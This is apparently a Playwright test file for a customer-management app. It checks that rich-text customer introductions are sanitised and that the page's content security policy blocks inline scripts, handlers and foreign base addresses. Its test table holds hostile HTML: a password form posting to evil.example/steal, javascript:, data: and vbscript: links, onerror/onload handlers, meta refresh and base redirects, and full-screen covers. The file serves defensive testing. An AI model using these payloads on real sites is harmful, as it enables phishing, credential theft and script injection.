// Markup from the server as the app draws it: a customer's rich-text introduction that an
// administrator filled with hostile pieces. Each piece is one case of the table, checked in the page
// as Chromium drew it.
import { expect, onPage, signIn, test } from './support'
import { CUSTOMER_KEYS } from '../server/seed/clientForms'

/**
 * The bare route serves two uses: with a customer's id appended it is the address to open, and as
 * it stands it is the value that finds the drawn page.
 */
const DETAILS = 'pages/customer/list/details'

/**
 * The table is passed into the page as an argument of evaluate, so a case holds plain data that
 * can be serialised, not functions. An omitted list is read as empty and asserts nothing.
 */
interface Case {
  name: string
  /**
   * Drawn inside a wrapper div of its own. Selectors are searched beneath that wrapper, so "div"
   * finds the case's own div and not the wrapper.
   */
  html: string
  /** selectors that must find nothing inside the case */
  gone?: string[]
  /** selectors that must find something inside the case */
  kept?: string[]
  /** attributes of the first match of a selector; null: the attribute is not there */
  attrs?: [selector: string, attribute: string, value: string | null][]
  /** computed styles of the first match of a selector */
  styles?: [selector: string, property: string, value: string][]
}

/**
 * A case is known by its position here, which becomes its data-case number: the links are the
 * seventh entry, so they are looked up under 6. Expected styles are written as the browser
 * computes them, not as the markup has them: #0050b3 reads back as rgb(0, 80, 179) and bold as
 * 700. Several cases mix declarations that must go with one that must stay, so dropping the whole
 * style attribute would fail them too.
 */
const CASES: Case[] = [
  {
    name: 'a style element restyling the app',
    html: '<style>.page-host { display: none } body { background: #000 }</style><p>样式</p>',
    gone: ['style'],
    kept: ['p'],
  },
  {
    name: 'a password form laid over the page',
    html: '<form action="https://evil.example/steal" method="post"><label>密码<input type="password" name="pwd"></label><textarea>备注</textarea><select><option>1</option></select><button type="submit">登录</button></form>',
    gone: ['form', 'input', 'textarea', 'select', 'button'],
  },
  {
    name: 'a fixed cover of the screen',
    html: '<div class="cover" style="position: fixed; inset: 0; z-index: 99999; background: #fff; color: #0050b3">请重新登录</div>',
    attrs: [['div', 'class', null]],
    styles: [
      ['div', 'position', 'static'],
      ['div', 'z-index', 'auto'],
      ['div', 'color', 'rgb(0, 80, 179)'],
    ],
  },
  {
    name: 'a block moved out of its place',
    html: '<div style="position: absolute; top: -200px; transform: translateY(-300px); margin-top: -400px; text-align: center; font-weight: bold">移位</div>',
    styles: [
      ['div', 'position', 'static'],
      ['div', 'transform', 'none'],
      ['div', 'margin-top', '0px'],
      ['div', 'text-align', 'center'],
      ['div', 'font-weight', '700'],
    ],
  },
  {
    name: "the app's own class names, beside an editor format",
    html: '<div class="van-overlay page-host">遮罩</div><p class="ql-indent-1 van-popup">缩进</p>',
    attrs: [
      ['div', 'class', null],
      ['p', 'class', 'ql-indent-1'],
    ],
    styles: [['div', 'position', 'static']],
  },
  {
    name: 'a background picture from elsewhere',
    html: '<div style="background: url(https://evil.example/t.png) #fff; color: #a8071a">背景</div>',
    styles: [
      ['div', 'background-image', 'none'],
      ['div', 'color', 'rgb(168, 7, 26)'],
    ],
  },
  {
    name: 'links of every kind',
    html: [
      '<a data-k="web" href="https://example.com/a" target="_self">官网</a>',
      '<a data-k="mail" href="mailto:sales@example.com">邮件</a>',
      '<a data-k="phone" href="tel:10086">电话</a>',
      '<a data-k="script" href="javascript:window.__markupRan = 1">脚本</a>',
      '<a data-k="data" href="data:text/html,<script>window.__markupRan = 2</script>">数据</a>',
      '<a data-k="vb" href="vbscript:msgbox(1)">旧脚本</a>',
      '<a data-k="ftp" href="ftp://example.com/f">文件</a>',
      '<a data-k="sms" href="sms:10086">短信</a>',
    ].join(' '),
    attrs: [
      ['a[data-k=web]', 'href', 'https://example.com/a'],
      ['a[data-k=web]', 'target', '_blank'],
      ['a[data-k=web]', 'rel', 'noopener noreferrer'],
      ['a[data-k=mail]', 'href', 'mailto:sales@example.com'],
      ['a[data-k=phone]', 'href', 'tel:10086'],
      ['a[data-k=script]', 'href', null],
      ['a[data-k=data]', 'href', null],
      ['a[data-k=vb]', 'href', null],
      ['a[data-k=ftp]', 'href', null],
      ['a[data-k=sms]', 'href', null],
    ],
  },
  {
    name: 'pictures, with a handler and a position',
    html: '<img data-k="own" src="/static/image/empty01.png" alt="示意图" onerror="window.__markupRan = 3" onload="window.__markupRan = 4" style="width: 120px; position: fixed; top: 0"><img data-k="inline" src="data:image/png;base64,AAAA" alt="内嵌图">',
    kept: ['img[data-k=own]', 'img[data-k=inline]'],
    attrs: [
      ['img[data-k=own]', 'onerror', null],
      ['img[data-k=own]', 'onload', null],
      ['img[data-k=own]', 'src', '/static/image/empty01.png'],
    ],
    styles: [
      ['img[data-k=own]', 'width', '120px'],
      ['img[data-k=own]', 'position', 'static'],
    ],
  },
  {
    name: 'a table',
    html: '<table><thead><tr><th>产品</th><th>数量</th></tr></thead><tbody><tr><td style="border: 1px solid #ddd">云服务</td><td>3</td></tr></tbody></table>',
    kept: ['table', 'th', 'td'],
    styles: [['td', 'border-top-style', 'solid']],
  },
  {
    name: 'frames, objects, a base address, a refresh, a stylesheet, a dialog and a drawing',
    html: '<iframe src="https://example.com"></iframe><object data="x.swf"></object><embed src="x.swf"><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="https://evil.example/x.css"><dialog open>对话框</dialog><svg><style>*{}</style><a href="javascript:1"><text>画</text></a></svg><p>正文</p>',
    gone: ['iframe', 'object', 'embed', 'base', 'meta', 'link', 'dialog', 'svg', 'style'],
    kept: ['p'],
  },
]

// All cases go into one introduction and are measured in a single pass over the drawn page, then
// compared one by one. The first case that differs ends the test.
test('a customer introduction keeps its text, tables, pictures and links and loses what could restyle, cover or run', async ({ page, server, standIn }) => {
  // The record is changed directly in the server's memory, so this has to happen before the app
  // loads the customer. The reset that runs ahead of each test comes before this lookup; a
  // customer object kept from an earlier test should not be reused.
  const customer = standIn.enterprises.main.db.client.customers.find((c) => c.values[CUSTOMER_KEYS.name] === '杭州云帆网络科技有限公司')!
  customer.values[CUSTOMER_KEYS.intro] = CASES.map((c, i) => `<div data-case="${i}">${c.html}</div>`).join('')
  await signIn(page, server, `${DETAILS}?id=${customer.id}`)
  const intro = onPage(page, DETAILS).locator('.customer-info__rich')
  // evaluate below reads the page once and does not retry, so this wait has to come first. It also
  // shows that each wrapper kept its data-case attribute, without which no case could be found.
  await expect(intro.locator('[data-case]')).toHaveCount(CASES.length)

  // The callback runs in the browser and cannot see this module's variables, which is why CASES is
  // handed over as an argument. It returns plain values, leaving the comparison to the test
  // process.
  const outcomes = await intro.evaluate((root, cases: Case[]) => {
    return cases.map((c, i) => {
      const box = root.querySelector(`[data-case="${i}"]`)!
      const first = (selector: string) => box.querySelector(selector)
      // gone collects the selectors that still match and missing those that do not, so both are
      // empty when a case passes and a failure names the selector at fault. attrs and styles keep
      // the order of the case's tuples.
      return {
        name: c.name,
        gone: (c.gone ?? []).filter((s) => box.querySelector(s)),
        missing: (c.kept ?? []).filter((s) => !box.querySelector(s)),
        attrs: (c.attrs ?? []).map(([s, a]) => first(s)?.getAttribute(a) ?? null),
        styles: (c.styles ?? []).map(([s, p]) => {
          // getPropertyValue takes the hyphenated CSS name, as in "margin-top", so the table has
          // to spell properties that way.
          const el = first(s)
          // No expected value equals this text, so a style check on an element that was removed
          // fails instead of throwing.
          return el ? getComputedStyle(el).getPropertyValue(p) : '(missing)'
        }),
      }
    })
  }, CASES)
  for (const [i, c] of CASES.entries()) {
    // The expectation is built in the same shape from the third item of each tuple. For the fixed
    // cover that gives attrs [null] and styles ["static", "auto", "rgb(0, 80, 179)"].
    expect(outcomes[i], c.name).toEqual({
      name: c.name,
      gone: [],
      missing: [],
      attrs: (c.attrs ?? []).map(([, , v]) => v),
      styles: (c.styles ?? []).map(([, , v]) => v),
    })
  }

  // the page around it is untouched, and nothing of the markup ran
  await expect(onPage(page, DETAILS).locator('.details-header__name')).toBeVisible()
  // Black is what the first case's style element sets on the body.
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(0, 0, 0)')
  // Each script in the table assigns its own number, so an unexpected value tells which one ran: 3
  // is the picture's onerror, 4 its onload.
  expect(await page.evaluate(() => (window as unknown as { __markupRan?: number }).__markupRan)).toBeUndefined()
})

// An ordinary launch must first raise no violation; only then are an inline script, an inline
// handler and a base element tried, so the violations counted at the end come after a clean start.
test("the app's page runs only the app's own scripts, no inline script or handler, and takes no base address", async ({ page, server }) => {
  const violations: string[] = []
  // The listener below calls this function from the page, and the array it fills lives in the test
  // process. Both have to be registered before signIn navigates.
  await page.exposeFunction('__noteViolation', (v: string) => violations.push(v))
  // An init script runs before the page's own scripts, so violations raised during start-up are
  // caught as well.
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) => (window as unknown as { __noteViolation(v: string): void }).__noteViolation(`${e.violatedDirective} ${e.blockedURI}`))
  })
  await signIn(page, server, 'pages/customer/list/index')
  // Waiting for a drawn card lets the list's code and data arrive before the empty check, which
  // looks only once.
  await expect(onPage(page, 'pages/customer/list/index').locator('[data-testid="customer-card"]').first()).toBeVisible()
  // the app itself, its chunks and its pictures raised no violation
  expect(violations).toEqual([])

  const tried = await page.evaluate(() => {
    const w = window as unknown as Record<string, unknown>
    const inline = document.createElement('script')
    inline.textContent = 'window.__inlineRan = true'
    document.head.append(inline)
    const handler = document.createElement('div')
    handler.setAttribute('onclick', 'window.__handlerRan = true')
    document.body.append(handler)
    // click() calls handlers synchronously, so the flag is final by now and the element can be
    // removed at once.
    handler.click()
    handler.remove()
    const base = document.createElement('base')
    base.href = 'https://evil.example/'
    document.head.append(base)
    return { inline: w.__inlineRan === true, handler: w.__handlerRan === true, base: document.baseURI.startsWith('https://evil.example') }
  })
  expect(tried).toEqual({ inline: false, handler: false, base: false })
  // Violation events reach the array asynchronously, hence the poll. It started empty and three
  // things were tried, so at least one report for each makes three.
  await expect.poll(() => violations.length).toBeGreaterThanOrEqual(3)
})
